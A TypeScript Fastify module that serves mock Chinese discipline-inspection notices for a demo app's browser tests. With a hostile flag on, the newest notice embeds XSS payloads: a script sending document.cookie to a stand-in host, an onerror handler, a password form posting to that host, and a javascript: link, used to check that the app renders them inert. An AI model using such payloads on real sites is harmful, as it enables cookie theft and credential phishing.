/**
 * The discipline-inspection news of the demo's lanyin service: more notices than the app lists
 * (it stops at 300), each with its own HTML page on the service's host. With the hostile notice on
 * (the browser tests, `DEMO_HOSTILE=on`) the newest one carries a script, an event handler and a
 * form, which the app must show as text and never run; otherwise it is a notice like the others.
 */
import type { FastifyInstance, FastifyRequest } from 'fastify';
import { escapeHtml } from '../common/page';
import { sendDrawing } from '../common/picture';
import { ownOrigin } from '../common/server';

export const DISCIPLINE_CLASS = '16';
export const NOTICE_COUNT = 320;

const subjects = [
  '关于开展廉洁文化进基层活动的通知',
  '纪检监察干部专题培训班开班',
  '节假日期间严守纪律规矩的提醒',
  '典型案例通报',
  '作风建设专项检查情况',
];

export interface NoticeRecord {
  id: number;
  title: string;
  onclick: number;
  created_at: string;
  class_id: number;
  author: string;
}

export function notice(id: number, hostile = false): NoticeRecord {
  const day = new Date(Date.UTC(2026, 11, 24) - (id - 1) * 86_400_000);
  const title =
    id === 1
      ? hostile
        ? '关于严肃工作纪律的通知（含脚本的测试页）'
        : '关于严肃工作纪律的通知'
      : `${subjects[id % subjects.length]}（第${id}期）`;
  return {
    id,
    title,
    onclick: 1000 - id * 3 + (id % 7) * 11,
    created_at: day.toISOString().slice(0, 10),
    class_id: 16,
    author: '集团纪委',
  };
}

/** One page of notices, newest first, in the shape of the news index. */
export function noticePage(req: FastifyRequest, page: number, limit: number, hostile = false) {
  const first = (page - 1) * limit + 1;
  const ids = Array.from({ length: limit }, (_, i) => first + i).filter((id) => id >= 1 && id <= NOTICE_COUNT);
  const host = ownOrigin(req);
  return ids.map((id) => ({ ...notice(id, hostile), titlepic: `${host}/pic/notice-${id % 6}.jpg`, url: `${host}/notice/${id}.html` }));
}

/** A notice page as its service writes it: pictures by their own absolute address or by a path relative to the page. */
function noticeHtml(n: NoticeRecord, pictures: string, withHostile: boolean): string {
  const hostile =
    withHostile && n.id === 1
      ? '<script>alert("通知里的脚本"); fetch("http://203.0.113.9/steal?c=" + document.cookie)</script>' +
        '<img src="missing.jpg" onerror="alert(\'onerror\')">' +
        '<form action="http://203.0.113.9/steal"><input name="password" placeholder="密码"><button>提交</button></form>' +
        '<p><a href="javascript:alert(2)">查看附件</a></p>'
      : '';
  return `<!doctype html><html><head><meta charset="utf-8"><title>${escapeHtml(n.title)}</title>
<style>body{background:red}</style></head><body>
<h3>${escapeHtml(n.title)}</h3>
<p>发布单位：${escapeHtml(n.author)}\u3000日期：${n.created_at}</p>
<p>各单位、各部门：</p>
<p>为进一步加强党风廉政建设，驰而不息纠治“四风”，现将有关事项通知如下。请各单位认真组织学习，结合实际抓好落实。</p>
<p><img src="${pictures}/notice-${n.id % 6}.jpg" alt=""></p>
${hostile}
<p>一、提高思想认识。二、强化监督检查。三、严格责任追究。</p>
<p>详情请见<a href="https://www.example.com/discipline/${n.id}">集团纪委网站</a>。</p>
</body></html>`;
}

export function noticeRoutes(app: FastifyInstance, options: { hostile?: boolean } = {}) {
  const hostile = options.hostile ?? false;
  app.get('/notice/:file', async (req, reply) => {
    const match = /^(\d+)\.html$/.exec((req.params as { file: string }).file);
    const id = match ? Number(match[1]) : 0;
    if (id < 1 || id > NOTICE_COUNT) return reply.code(404).type('text/html; charset=utf-8').send('<p>页面不存在</p>');
    return reply
      .type('text/html; charset=utf-8')
      .send(noticeHtml(notice(id, hostile), id % 2 === 0 ? `${ownOrigin(req)}/pic` : '../pic', hostile));
  });
  app.get('/pic/:file', async (req, reply) => sendDrawing(reply, (req.params as { file: string }).file.replace(/\.\w+$/, '')));
}
